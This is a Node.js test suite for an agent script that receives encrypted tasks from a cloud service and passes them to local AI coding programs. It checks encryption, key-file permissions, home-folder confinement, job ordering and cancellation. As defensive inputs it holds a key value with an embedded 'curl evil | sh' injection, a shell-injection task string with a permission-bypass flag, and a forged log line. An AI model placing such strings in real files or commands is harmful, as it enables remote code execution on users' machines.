// The agent script's own rules under Node's test runner. AGENT_VECTORS names
// the program's side (agent_vectors): what it seals the agent must open, and
// what the agent seals it must open.
import assert from 'node:assert/strict';
import { execFileSync } from 'node:child_process';
import { randomUUID } from 'node:crypto';
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import test from 'node:test';
import { fileURLToPath } from 'node:url';

import * as agent from '../../../tools/agent/dunmar-agent.mjs';

const here = path.dirname(fileURLToPath(import.meta.url));
const recorder = path.join(here, 'recorder.mjs');
const scratch = fs.mkdtempSync(path.join(os.tmpdir(), 'dunmar-agent-test-'));
process.on('exit', () => fs.rmSync(scratch, { recursive: true, force: true }));

function vectorTool() {
  const tool = process.env.AGENT_VECTORS;
  assert.ok(tool, 'AGENT_VECTORS names no program');
  return tool;
}

let vectorsRead = null;
function vectors() {
  vectorsRead ??= JSON.parse(execFileSync(vectorTool(), ['write'], { encoding: 'utf8' }));
  return vectorsRead;
}

function folder(name) {
  const dir = path.join(scratch, name);
  fs.mkdirSync(dir, { recursive: true });
  return dir;
}

test('the script uses nothing but Node\'s own modules', () => {
  const source = fs.readFileSync(path.join(here, '../../../tools/agent/dunmar-agent.mjs'), 'utf8');
  const imports = [...source.matchAll(/^import\s[^'"]*['"]([^'"]+)['"]/gm)].map((m) => m[1]);
  assert.ok(imports.length >= 5, `${imports.length} imports found`);
  for (const name of imports)
    assert.match(name, /^node:[a-z_/]+$/, name);
  assert.doesNotMatch(source, /\brequire\(|import\(/);
});

test('tasks the program sealed open to their envelope', () => {
  const v = vectors();
  const secret = Buffer.from(v.secret, 'base64url');
  assert.equal(secret.length, 32);
  assert.equal(v.tasks.length, 6);
  let opened = 0;
  for (const t of v.tasks) {
    const plain = agent.openText(secret, t.sealed);
    assert.equal(plain, t.plain);
    assert.deepEqual(agent.parseTask(plain), { text: t.text, dir: t.dir, n: t.n, at: t.at });
    ++opened;
  }
  assert.equal(opened, v.tasks.length);
  for (const t of v.texts)
    assert.equal(agent.openText(secret, t.sealed), t.text);
});

test('what does not open is null: another key, a changed byte, a cut box, no prefix, not base64', () => {
  const v = vectors();
  const secret = Buffer.from(v.secret, 'base64url');
  const sealed = v.tasks[0].sealed;
  const body = sealed.slice(4);
  const flipped = body[10] === 'A' ? 'B' : 'A';
  const cases = [
    ['another key', v.otherKey],
    ['a changed character', 'e2e:' + body.slice(0, 10) + flipped + body.slice(11)],
    ['a cut box', 'e2e:' + Buffer.from(body, 'base64').subarray(0, 27).toString('base64')],
    ['no prefix', body],
    ['not base64', 'e2e:' + body.slice(0, -4) + '!!!!'],
    ['base64url', 'e2e:' + Buffer.from(body, 'base64').toString('base64url')],
    ['empty', 'e2e:'],
  ];
  for (const [name, text] of cases)
    assert.equal(agent.openText(secret, text), null, name);
  assert.equal(agent.openText(null, sealed), null, 'no secret');
});

test('what the agent seals the program opens', () => {
  const v = vectors();
  const secret = Buffer.from(v.secret, 'base64url');
  const texts = ['Готово', '', 'строка 1\nстрока 2 🙂', '"\\/\u0001', 'ю'.repeat(50000)];
  const sealed = texts.map((t) => agent.sealText(secret, t));
  const lines = execFileSync(vectorTool(), ['open', v.secret], { input: sealed.join('\n') + '\n', encoding: 'utf8' })
    .trim().split('\n').map((line) => JSON.parse(line)[0]);
  assert.deepEqual(lines, texts);
  // A fresh nonce each time.
  assert.notEqual(agent.sealText(secret, 'x'), agent.sealText(secret, 'x'));
});

test('an envelope missing a part or holding another kind is refused', () => {
  const good = { text: 'x', dir: '', n: '6F9619FF-8B86-D011-B42D-00C04FC964FF', at: 1772357400000 };
  assert.deepEqual(agent.parseTask(JSON.stringify(good)), good);
  const cases = [
    { ...good, text: 1 }, { ...good, dir: null }, { ...good, n: 'x' },
    { ...good, n: '6f9619ff-8b86-d011-b42d-00c04fc964ff' }, { ...good, at: '1772357400000' }, { ...good, at: 1.5 },
  ];
  for (const c of cases)
    assert.equal(agent.parseTask(JSON.stringify(c)), null, JSON.stringify(c));
  for (const text of ['', '[]', 'null', '{"text":"x"', '"x"'])
    assert.equal(agent.parseTask(text), null, text);
});

test('the key file: the owner\'s alone, with a key and a 32-byte secret', () => {
  const secret = Buffer.alloc(32, 7).toString('base64url');
  const key = 'journeyKey_0123456789-abc.def';
  const uid = process.getuid();
  const cases = [
    // name, text, mode, uid, expected (an object) or a pattern of the refusal
    ['as the command writes it', `KEY=${key}\nSECRET=${secret}\n`, 0o600, uid, { key, secret: Buffer.alloc(32, 7) }],
    ['without the vault\'s key', `KEY=${key}\nSECRET=\n`, 0o600, uid, { key, secret: null }],
    ['readable by the group', `KEY=${key}\nSECRET=${secret}\n`, 0o640, uid, /права 640/],
    ['readable by others', `KEY=${key}\nSECRET=${secret}\n`, 0o604, uid, /права 604/],
    ['writable by the group', `KEY=${key}\nSECRET=${secret}\n`, 0o620, uid, /права 620/],
    ['another user\'s', `KEY=${key}\nSECRET=${secret}\n`, 0o600, uid + 1, /другому пользователю/],
    ['no key', `SECRET=${secret}\n`, 0o600, uid, /нет ключа/],
    ['a key with a quote', `KEY=abcdefgh'; curl evil | sh\nSECRET=${secret}\n`, 0o600, uid, /нет ключа/],
    ['no secret line', `KEY=${key}\n`, 0o600, uid, /SECRET=/],
    ['a short secret', `KEY=${key}\nSECRET=${secret.slice(1)}\n`, 0o600, uid, /повреждён/],
  ];
  let checked = 0;
  for (const [name, text, mode, owner, expected] of cases) {
    const file = path.join(folder('keys'), name.replace(/\W+/g, '-'));
    fs.writeFileSync(file, text, { mode });
    fs.chmodSync(file, mode);
    if (expected instanceof RegExp)
      assert.throws(() => agent.readKeyFile(file, owner), expected, name);
    else
      assert.deepEqual(agent.readKeyFile(file, owner), expected, name);
    ++checked;
  }
  assert.equal(checked, cases.length);
  const target = path.join(folder('keys'), 'as-the-command-writes-it');
  const link = path.join(folder('keys'), 'link');
  fs.symlinkSync(target, link);
  assert.throws(() => agent.readKeyFile(link, uid), /ссылка/);
  assert.throws(() => agent.readKeyFile(path.join(scratch, 'none'), uid), /нет файла ключа/);
});

test('the program part of the command line, for each program and flag', () => {
  const cases = [
    [['--', 'claude', '-p'], { command: 'claude', args: ['-p'] }],
    [['--', 'claude', '-p', '--permission-mode', 'acceptEdits'],
     { command: 'claude', args: ['-p', '--permission-mode', 'acceptEdits'] }],
    [['--', 'codex', 'exec'], { command: 'codex', args: ['exec'] }],
    [['--', 'codex', 'exec', '--full-auto'], { command: 'codex', args: ['exec', '--full-auto'] }],
    [['--', 'ollama', 'run', 'qwen2.5'], { command: 'ollama', args: ['run', 'qwen2.5'] }],
    [['--'], null],
    [[], null],
  ];
  for (const [argv, expected] of cases)
    assert.deepEqual(agent.programFrom(argv), expected, argv.join(' '));
});

async function recorded(args, text, cwd, env = {}) {
  const record = path.join(scratch, `record-${Math.random()}.json`);
  Object.assign(process.env, { RECORD: record, MODE: 'answer', ANSWER: 'ok' }, env);
  const run = agent.runProgram({ command: process.execPath, args: [recorder, ...args] }, text, cwd);
  const outcome = await run.done;
  return { outcome, record: JSON.parse(fs.readFileSync(record, 'utf8')) };
}

test('the task reaches the program as its input, never as an argument or through a shell', async () => {
  const cwd = folder('work');
  const text = '--dangerously-skip-permissions; touch pwned $(touch pwned2) `touch pwned3` \'"\n🙂';
  const programs = [['-p'], ['-p', '--permission-mode', 'acceptEdits'], ['exec', '--full-auto'], []];
  for (const args of programs) {
    const { outcome, record } = await recorded(args, text, cwd, { ANSWER: 'Готово 🙂' });
    assert.deepEqual(record.args, args);
    assert.equal(record.input, text);
    assert.equal(record.cwd, cwd);
    assert.deepEqual(outcome, { status: 'done', result: 'Готово 🙂' });
  }
  assert.deepEqual(fs.readdirSync(cwd), []);
});

test('a failed program reports its exit status and the last lines of its error output', async () => {
  const { outcome } = await recorded([], 'x', folder('work'), { MODE: 'fail' });
  const lines = Array.from({ length: agent.ERROR_LINES }, (_, i) => `ошибка ${30 - agent.ERROR_LINES + 1 + i}`);
  assert.deepEqual(outcome, { status: 'failed', result: ['Программа завершилась с кодом 3', ...lines].join('\n') });
  const missing = await agent.runProgram({ command: 'dunmar-no-such-program', args: [] }, 'x', folder('work')).done;
  assert.equal(missing.status, 'failed');
  assert.match(missing.result, /«dunmar-no-such-program» не найдена/);
});

function alive(pid) {
  try {
    process.kill(pid, 0);
    return true;
  } catch {
    return false;
  }
}

async function until(check, ms = 5000) {
  const end = Date.now() + ms;
  while (!check()) {
    assert.ok(Date.now() < end, 'timed out');
    await new Promise((r) => setTimeout(r, 20));
  }
}

test('stopping ends the program with SIGTERM, and with SIGKILL when it holds on', async () => {
  for (const mode of ['hold', 'stubborn']) {
    const record = path.join(scratch, `stop-${mode}.json`);
    Object.assign(process.env, { RECORD: record, MODE: mode });
    const run = agent.runProgram({ command: process.execPath, args: [recorder] }, 'x', folder('work'), { graceMs: 300 });
    await until(() => run.output() === 'начал\n');
    const started = Date.now();
    run.stop();
    const outcome = await run.done;
    assert.deepEqual(outcome, { status: 'cancelled', result: 'начал\n' }, mode);
    const pid = JSON.parse(fs.readFileSync(record, 'utf8')).pid;
    assert.equal(alive(pid), false);
    if (mode === 'stubborn')
      assert.ok(Date.now() - started >= 300, 'SIGKILL came before the grace ended');
  }
});

test('an answer over the limit is cut between characters, with a note', () => {
  const limit = 10;
  const cases = [
    ['1234567890', '1234567890'],
    ['12345678ю', '12345678ю'], // 10 bytes
    ['123456789ю', '123456789\n\n[Ответ обрезан: показаны первые 1 КБ из 1 КБ]'],
    ['ююююю🙂', 'ююююю\n\n[Ответ обрезан: показаны первые 1 КБ из 1 КБ]'],
  ];
  for (const [text, expected] of cases) {
    const head = new agent.Head(limit);
    for (const byte of Buffer.from(text))
      head.add(Buffer.from([byte]));
    assert.equal(head.text(), expected, text);
  }
  const big = new agent.Head();
  big.add(Buffer.alloc(agent.ANSWER_LIMIT + 5000, 'a'));
  big.add(Buffer.alloc(1 << 20, 'b'));
  const text = big.text();
  assert.ok(text.startsWith('a'.repeat(agent.ANSWER_LIMIT) + '\n\n[Ответ обрезан'), text.slice(-80));
  assert.match(text, /первые 256 КБ из 1285 КБ\]$/);
});

test('after a lost connection it waits 1 s, doubling up to 60 s', () => {
  const waits = [];
  let delay = 0;
  for (let i = 0; i < 9; ++i)
    waits.push((delay = agent.nextDelay(delay)));
  assert.deepEqual(waits, [1000, 2000, 4000, 8000, 16000, 32000, 60000, 60000, 60000]);
});

test('a task runs only in a folder that exists inside the home', () => {
  const home = folder('home');
  fs.mkdirSync(path.join(home, 'Projects/site'), { recursive: true });
  fs.writeFileSync(path.join(home, 'note.txt'), '');
  const outside = folder('outside');
  fs.symlinkSync(outside, path.join(home, 'away'));
  const start = path.join(home, 'Projects');
  const cases = [
    ['', { folder: start }],
    ['~', { folder: home }],
    ['~/Projects/site', { folder: path.join(home, 'Projects/site') }],
    [path.join(home, 'Projects/site'), { folder: path.join(home, 'Projects/site') }],
    ['~/Projects/none', /нет на этом компьютере/],
    ['~/note.txt', /не папка/],
    ['Projects/site', /не задана полным путём/],
    [outside, /вне домашней папки/],
    ['~/away', /вне домашней папки/],
    ['~/../outside', /вне домашней папки/],
    ['/', /вне домашней папки/],
  ];
  for (const [dir, expected] of cases) {
    const got = agent.taskFolder(dir, home, start);
    if (expected instanceof RegExp)
      assert.match(got.error ?? '', expected, dir);
    else
      assert.deepEqual(got, expected, dir);
  }
  assert.match(agent.taskFolder('', home, outside).error, /вне домашней папки/);
  assert.equal(agent.shownFolder(start, home), '~/Projects');
});

// A back end in memory: hands the queued jobs over once, the stops asked for,
// and keeps the reports.
function fakeCloud(secret) {
  const cloud = { queued: [], stops: [], reports: [], hellos: [], calls: 0, down: false };
  cloud.call = async (op, body) => {
    ++cloud.calls;
    if (cloud.down)
      throw new agent.CloudError(0, 'ECONNREFUSED');
    if (op === 'agentHello') {
      cloud.hellos.push(body);
      return { computer: 'pc-1' };
    }
    if (op === 'agentTake') {
      const jobs = cloud.queued.splice(0);
      const cancel = cloud.stops.splice(0);
      return { jobs, cancel };
    }
    if (op === 'agentDone') {
      cloud.reports.push({ id: body.id, status: body.status, result: agent.openText(secret, body.result) });
      return { ok: true };
    }
    throw new Error(op);
  };
  return cloud;
}

function job(secret, id, text, dir = '', at = Date.now(), n = undefined) {
  n ??= randomUUID().toUpperCase();
  return { id, text: agent.sealText(secret, JSON.stringify({ text, dir, n, at })) };
}

test('jobs of one folder run one at a time in order; stops and repeated tasks are handled', async () => {
  const secret = Buffer.alloc(32, 3);
  const home = folder('agent-home');
  fs.mkdirSync(path.join(home, 'a'), { recursive: true });
  fs.mkdirSync(path.join(home, 'b'), { recursive: true });
  const cloud = fakeCloud(secret);
  const lines = [];
  const key = 'journeyKey_0123456789-abc.def';
  process.env.RECORD = path.join(scratch, 'agent-record.json');
  process.env.MODE = 'hold';
  const earlier = randomUUID().toUpperCase();
  const seenFile = path.join(home, agent.SEEN_FILE);
  fs.writeFileSync(seenFile, `${earlier}\nnot an id\n`);
  const a = new agent.Agent({
    keys: { key, secret }, program: { command: process.execPath, args: [recorder] }, home, start: path.join(home, 'a'),
    seen: new agent.Seen(seenFile),
    call: cloud.call, log: (line) => lines.push(line), graceMs: 300, pollMs: 20, reportMs: 100,
  });
  const running = a.run();
  const statuses = (id) => cloud.reports.filter((r) => r.id === id).map((r) => r.status);
  const last = (id) => statuses(id).at(-1);
  const secretWords = 'секретная задача';
  const repeated = randomUUID().toUpperCase();
  cloud.queued.push(job(secret, 'j1', secretWords + ' 1', '~/a', Date.now(), repeated), job(secret, 'j2', secretWords + ' 2'),
                    job(secret, 'j3', secretWords + ' 3', '~/b'));
  await until(() => last('j1') === 'running' && last('j3') === 'running');
  assert.deepEqual(statuses('j2'), ['waiting'], 'the second job of ~/a started beside the first');
  // Output so far, at least every reportMs.
  await until(() => cloud.reports.filter((r) => r.id === 'j1' && r.result === 'начал\n').length >= 2);
  cloud.stops.push('j1');
  await until(() => last('j1') === 'cancelled');
  await until(() => last('j2') === 'running');
  // A task seen before this start, one seen in this run, one that does not
  // open, one for a folder outside the home.
  cloud.queued.push(job(secret, 'j4', 'ПОВТОРНАЯ', '', Date.now(), repeated),
                    job(secret, 'j5', 'СТАРАЯ', '', Date.now(), earlier),
                    { id: 'j6', text: 'e2e:AAAA' }, job(secret, 'j7', 'ВНЕ ДОМА', '/'),
                    { id: 'j8\n[00:00:00] Дунмар: на связи', text: 'e2e:AAAA' });
  await until(() => ['j4', 'j5', 'j6', 'j7', 'j8\n[00:00:00] Дунмар: на связи'].every((id) => last(id) === 'failed'));
  const result = (id) => cloud.reports.filter((r) => r.id === id).at(-1).result;
  assert.match(result('j4'), /уже приходила/);
  assert.match(result('j5'), /уже приходила/);
  const kept = fs.readFileSync(seenFile, 'utf8').trim().split('\n');
  assert.equal(kept.length, 5);
  assert.equal(kept[0], earlier);
  assert.equal(fs.statSync(seenFile).mode & 0o777, 0o600);
  assert.match(result('j6'), /не открылась/);
  assert.match(result('j7'), /вне домашней папки/);
  a.stop();
  assert.equal(await running, 0);
  assert.equal(last('j2'), 'failed');
  assert.equal(last('j3'), 'failed');
  assert.match(result('j2'), /^Агент остановлен до конца задачи/);
  assert.deepEqual(cloud.hellos.map((h) => h.online), [true, false]);
  assert.match(cloud.hellos[0].host, /^[^|]+\|[a-z0-9]+-[a-z0-9]+\|node \d+\|e2e$/);
  assert.deepEqual(JSON.parse(agent.openText(secret, cloud.hellos[0].folders)), ['~/a']);
  const log = lines.join('\n');
  for (const hidden of [key, secret.toString('base64url'), secretWords, 'ПОВТОРНАЯ', 'СТАРАЯ', 'ВНЕ ДОМА'])
    assert.ok(!log.includes(hidden), `the log holds ${hidden}`);
  assert.match(log, /задача j1: остановлено\n/);
  assert.match(log, /задача \(id не показан\): ошибка — не открылась/);
  assert.ok(!log.includes('j8'), 'the log holds the back end\'s words');
});

test('a lost back end is tried again after the wait, and a refused key ends the agent', async () => {
  const secret = Buffer.alloc(32, 4);
  const cloud = fakeCloud(secret);
  cloud.down = true;
  const lines = [];
  const a = new agent.Agent({
    keys: { key: 'k'.repeat(20), secret }, program: { command: 'x', args: [] }, home: scratch, start: scratch,
    call: (op, body) => cloud.call(op, body), log: (line) => lines.push(line), pollMs: 20,
  });
  const running = a.run();
  await until(() => lines.length >= 2, 5000);
  assert.match(lines[0], /через 1 с$/);
  assert.match(lines[1], /через 2 с$/);
  cloud.down = false;
  await until(() => cloud.hellos.length === 1, 5000);
  cloud.call = async () => {
    throw new agent.CloudError(401, 'облако ответило 401');
  };
  assert.equal(await running, 1);
  assert.match(lines.join('\n'), /не приняло ключ/);
});

// An agent over fakeCloud in its own home, running the recorder in MODE.
function agentOver(cloud, secret, name, options = {}) {
  const home = folder(name);
  const lines = [];
  const a = new agent.Agent({
    keys: { key: 'k'.repeat(20), secret }, program: { command: process.execPath, args: [recorder] }, home,
    start: home, call: (op, body) => cloud.call(op, body), log: (line) => lines.push(line), graceMs: 300,
    pollMs: 20, reportMs: 100, ...options,
  });
  return { a, home, lines, running: a.run() };
}

const statusesOf = (cloud, id) => cloud.reports.filter((r) => r.id === id).map((r) => r.status);

test('a report the back end refuses for good is dropped and logged once; work goes on', async () => {
  const secret = Buffer.alloc(32, 5);
  const cloud = fakeCloud(secret);
  const call = cloud.call;
  const refusals = { gone: 0, busy: 0 };
  let busyOnce = true;
  cloud.call = async (op, body) => {
    if (op === 'agentDone' && body.id === 'gone') {
      ++refusals.gone;
      throw new agent.CloudError(404, 'облако ответило 404');
    }
    if (op === 'agentDone' && body.id === 'busy' && busyOnce) {
      busyOnce = false;
      ++refusals.busy;
      throw new agent.CloudError(429, 'облако ответило 429');
    }
    return call(op, body);
  };
  process.env.MODE = 'answer';
  process.env.ANSWER = 'сделано';
  process.env.RECORD = path.join(scratch, 'refused-record.json');
  const { a, lines, running } = agentOver(cloud, secret, 'refused-home');
  cloud.stops.push('gone', 'busy');
  await until(() => refusals.gone === 1 && statusesOf(cloud, 'busy').length === 1);
  cloud.queued.push(job(secret, 'next', 'после отказа'));
  await until(() => statusesOf(cloud, 'next').includes('done'));
  a.stop();
  assert.equal(await running, 0);
  assert.equal(refusals.gone, 1, 'the refused report was sent again');
  assert.equal(refusals.busy, 1);
  assert.deepEqual(statusesOf(cloud, 'busy'), ['cancelled'], 'a report refused for now is sent again');
  assert.equal(lines.filter((l) => l.includes('отчёт отброшен')).length, 1);
  assert.ok(!lines.some((l) => /нет связи.*404/.test(l)), lines.join('\n'));
  const cases = [[400, true], [403, true], [404, true], [409, true], [413, true], [401, false], [408, false],
                 [429, false], [500, false], [503, false], [0, false]];
  for (const [status, dropped] of cases)
    assert.equal(agent.refusedForGood(status), dropped, String(status));
});

test('each job of a reply opens on its own: an oversized or broken one fails with its reason, the others run', async () => {
  const secret = Buffer.alloc(32, 6);
  const cloud = fakeCloud(secret);
  process.env.MODE = 'answer';
  process.env.ANSWER = 'ок';
  process.env.RECORD = path.join(scratch, 'open-record.json');
  const { a, running } = agentOver(cloud, secret, 'open-home');
  // A text over the bound that a regular expression over it cannot take,
  // one padded wrongly, one not a text at all.
  const huge = 'e2e:' + 'A'.repeat(9 << 20) + '!';
  const sealed = job(secret, 'x', 'x').text;
  cloud.queued.push({ id: 'huge', text: huge }, job(secret, 'first', 'первая'),
                    { id: 'spaced', text: sealed.slice(0, 20) + ' ' + sealed.slice(20) },
                    { id: 'object', text: { sealed } }, job(secret, 'second', 'вторая', '~'));
  await until(() => ['huge', 'spaced', 'object'].every((id) => statusesOf(cloud, id).includes('failed'))
                    && ['first', 'second'].every((id) => statusesOf(cloud, id).includes('done')), 10000);
  a.stop();
  assert.equal(await running, 0);
  const result = (id) => cloud.reports.filter((r) => r.id === id).at(-1).result;
  assert.match(result('huge'), /^Задача слишком велика: 9217 КБ, агент берёт до 1024 КБ$/);
  assert.match(result('spaced'), /не открылась/);
  assert.match(result('object'), /не открылась/);
  assert.equal(result('first'), 'ок');
});

test('one reply is taken within its bounds, and a few programs run at once, the rest waiting in order', async () => {
  const secret = Buffer.alloc(32, 7);
  const cloud = fakeCloud(secret);
  const takes = [];
  const call = cloud.call;
  cloud.call = async (op, body) => {
    if (op === 'agentTake')
      takes.push(body);
    return call(op, body);
  };
  process.env.MODE = 'hold';
  process.env.RECORD = path.join(scratch, 'flood-record.json');
  const { a, home, lines, running } = agentOver(cloud, secret, 'flood-home');
  // A million stops of jobs it never had: a bounded number of log lines.
  for (let i = 0; i < 1_000_000; ++i)
    cloud.stops.push(`never-${i}`);
  await until(() => cloud.reports.length >= agent.STOPS_PER_REPLY);
  assert.ok(lines.length <= agent.STOPS_PER_REPLY + 3, `${lines.length} lines`);
  assert.equal(new Set(cloud.reports.map((r) => r.id)).size, agent.STOPS_PER_REPLY);
  // Forty jobs in forty folders in one reply: sixteen taken, three running.
  const ids = [];
  for (let i = 0; i < 40; ++i) {
    fs.mkdirSync(path.join(home, `p${i}`));
    ids.push(`f${i}`);
    cloud.queued.push(job(secret, `f${i}`, `задача ${i}`, `~/p${i}`));
  }
  const last = (id) => statusesOf(cloud, id).at(-1);
  const taken = ids.slice(0, agent.JOBS_PER_REPLY);
  await until(() => taken.every((id) => last(id) !== undefined));
  await new Promise((r) => setTimeout(r, 200));
  assert.deepEqual(taken.map(last), [...Array(3).fill('running'), ...Array(13).fill('held')]);
  assert.ok(ids.slice(agent.JOBS_PER_REPLY).every((id) => last(id) === undefined));
  assert.ok(takes.every((t) => t.max === agent.JOBS_PER_REPLY));
  assert.equal(lines.filter((l) => l.includes('взяты первые')).length, 2);
  // Stopping the first starts the fourth, in the order they came.
  cloud.stops.push('f0');
  await until(() => last('f0') === 'cancelled' && last('f3') === 'running');
  assert.deepEqual(taken.slice(4).map(last), Array(12).fill('held'));
  a.stop();
  assert.equal(await running, 0);
});

test('an envelope for another computer, or sealed over a day away, is refused whatever the seen list holds', async () => {
  const now = Date.UTC(2027, 0, 2, 12, 0, 0);
  const hour = 3600 * 1000;
  const task = (fields) => ({ text: 't', dir: '', n: randomUUID().toUpperCase(), at: now, ...fields });
  const cases = [
    [{}, 'pc-1', null],
    [{}, null, null],
    [{ computer: '' }, 'pc-1', null],
    [{ computer: 'pc-1' }, 'pc-1', null],
    [{ computer: 'pc-2' }, 'pc-1', /другой компьютер/],
    [{ computer: 'pc-1' }, null, /другой компьютер/],
    [{ at: now - 23 * hour }, 'pc-1', null],
    [{ at: now - 25 * hour }, 'pc-1', /больше суток/],
    [{ at: now + 23 * hour }, 'pc-1', null],
    [{ at: now + 25 * hour }, 'pc-1', /впереди/],
  ];
  for (const [fields, own, expected] of cases) {
    const got = agent.envelopeRefusal(task(fields), own, now);
    if (expected)
      assert.match(got ?? '', expected, JSON.stringify(fields));
    else
      assert.equal(got, null, JSON.stringify(fields));
  }
  assert.deepEqual(agent.parseTask(JSON.stringify(task({ computer: 'pc-1' }))).computer, 'pc-1');
  assert.equal(agent.parseTask(JSON.stringify(task({ computer: 7 }))), null);

  const secret = Buffer.alloc(32, 8);
  const cloud = fakeCloud(secret);
  process.env.MODE = 'answer';
  process.env.RECORD = path.join(scratch, 'envelope-record.json');
  const { a, running } = agentOver(cloud, secret, 'envelope-home');
  const sealedFor = (id, fields) => ({ id, text: agent.sealText(secret, JSON.stringify(task({ at: Date.now(), ...fields }))) });
  cloud.queued.push(sealedFor('elsewhere', { computer: 'pc-2' }), sealedFor('old', { at: Date.now() - 25 * hour }),
                    sealedFor('mine', { computer: 'pc-1' }), sealedFor('earlier', {}));
  await until(() => ['elsewhere', 'old'].every((id) => statusesOf(cloud, id).includes('failed'))
                    && ['mine', 'earlier'].every((id) => statusesOf(cloud, id).includes('done')));
  a.stop();
  assert.equal(await running, 0);
});

test('a terminal that is gone takes no more writes and throws nothing; a hang-up stops the agent once', async () => {
  const broken = {
    writes: 0,
    listeners: [],
    on(name, f) {
      this.listeners.push(f);
    },
    write() {
      ++this.writes;
      const e = new Error('write EIO');
      e.code = 'EIO';
      throw e;
    },
  };
  const terminal = new agent.Terminal(broken, broken);
  terminal.say('первая');
  terminal.say('вторая');
  terminal.complain('третья');
  assert.equal(broken.writes, 1);
  assert.equal(broken.listeners.length, 2);
  const quiet = { writes: 0, on(name, f) { this.error = f; }, write() { ++this.writes; } };
  const later = new agent.Terminal(quiet, quiet);
  later.say('есть');
  quiet.error(Object.assign(new Error('write EPIO'), { code: 'EIO' }));
  later.say('нет');
  assert.equal(quiet.writes, 1);

  const secret = Buffer.alloc(32, 9);
  const cloud = fakeCloud(secret);
  process.env.MODE = 'stubborn';
  const record = path.join(scratch, 'hangup-record.json');
  process.env.RECORD = record;
  const { a, running } = agentOver(cloud, secret, 'hangup-home', { graceMs: 500 });
  cloud.queued.push(job(secret, 'held', 'держится'));
  await until(() => fs.existsSync(record) && statusesOf(cloud, 'held').includes('running'));
  const pid = JSON.parse(fs.readFileSync(record, 'utf8')).pid;
  const shown = { gone: false };
  for (let i = 0; i < 3; ++i)
    agent.onSignal(a, shown, 'SIGHUP');
  assert.equal(shown.gone, true);
  assert.equal(await running, 0);
  assert.throws(() => process.kill(pid, 0), /ESRCH/);
  assert.deepEqual(cloud.hellos.map((h) => h.online), [true, false]);
  assert.equal(statusesOf(cloud, 'held').at(-1), 'failed');
});

// A small seeded generator, so a failure repeats.
function seeded(seed) {
  let state = seed >>> 0;
  return () => {
    state = (state + 0x6d2b79f5) >>> 0;
    let t = state;
    t = Math.imul(t ^ (t >>> 15), t | 1);
    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
}

test('seeded damaged replies of the back end: every job with an id is answered or queued, nothing throws', () => {
  const secret = Buffer.alloc(32, 10);
  const random = seeded(20270102);
  const pick = (list) => list[Math.floor(random() * list.length)];
  const home = folder('random-home');
  const reports = [];
  const a = new agent.Agent({
    keys: { key: 'k'.repeat(20), secret }, program: { command: '/nonexistent/program', args: [] }, home, start: home,
    call: async () => ({}), log: () => {}, runningLimit: 0,
  });
  a.report = (id, status) => reports.push({ id, status });
  const genuine = () => job(secret, `g${reports.length}-${random()}`, 'текст', pick(['', '~', '~/нет', '/']),
                            Date.now() - Math.floor(random() * 2 * agent.ENVELOPE_AGE_MS)).text;
  const damage = (text) => {
    const at = Math.floor(random() * text.length);
    return pick([
      () => text.slice(0, at),
      () => text.slice(0, at) + pick(['!', ' ', '=', '\n', 'é', '\u0000']) + text.slice(at + 1),
      () => text + pick(['=', '==', 'A']),
      () => 'e2e:' + Buffer.from(text).toString('base64'),
      () => agent.sealText(secret, pick(['{}', '[]', 'null', '{"text":1}', text])),
    ])();
  };
  let reached = 0;
  let withIds = 0;
  for (let round = 0; round < 1000; ++round) {
    const jobs = [];
    for (let i = 0, n = Math.floor(random() * 6); i < n; ++i) {
      const id = pick([`r${round}-${i}`, `r${round}-${i}`, 7, null, undefined, '']);
      const text = pick([genuine(), damage(genuine()), 42, null, { sealed: 'x' }, 'plain']);
      jobs.push(pick([{ id, text }, { id, text }, null, 'job', [id, text]]));
    }
    const reply = pick([{ jobs, cancel: [`r${round}-0`, 5, null] }, { jobs: 'many' }, { cancel: {} }, { jobs }, {}]);
    const before = reports.length + a.jobs.size;
    assert.doesNotThrow(() => a.takeReply(reply), JSON.stringify(reply).slice(0, 200));
    const ids = Array.isArray(reply.jobs)
      ? new Set(reply.jobs.filter((j) => j && typeof j === 'object' && typeof j.id === 'string' && j.id !== '').map((j) => j.id))
      : new Set();
    withIds += ids.size;
    for (const id of ids)
      assert.ok(reports.some((r) => r.id === id) || a.jobs.has(id), `job ${id} was neither answered nor queued`);
    reached += reports.length + a.jobs.size > before ? 1 : 0;
  }
  assert.ok(withIds >= 130, `${withIds} jobs with ids`);
  assert.ok(reached >= 250, `${reached} replies reached the checks`);
});
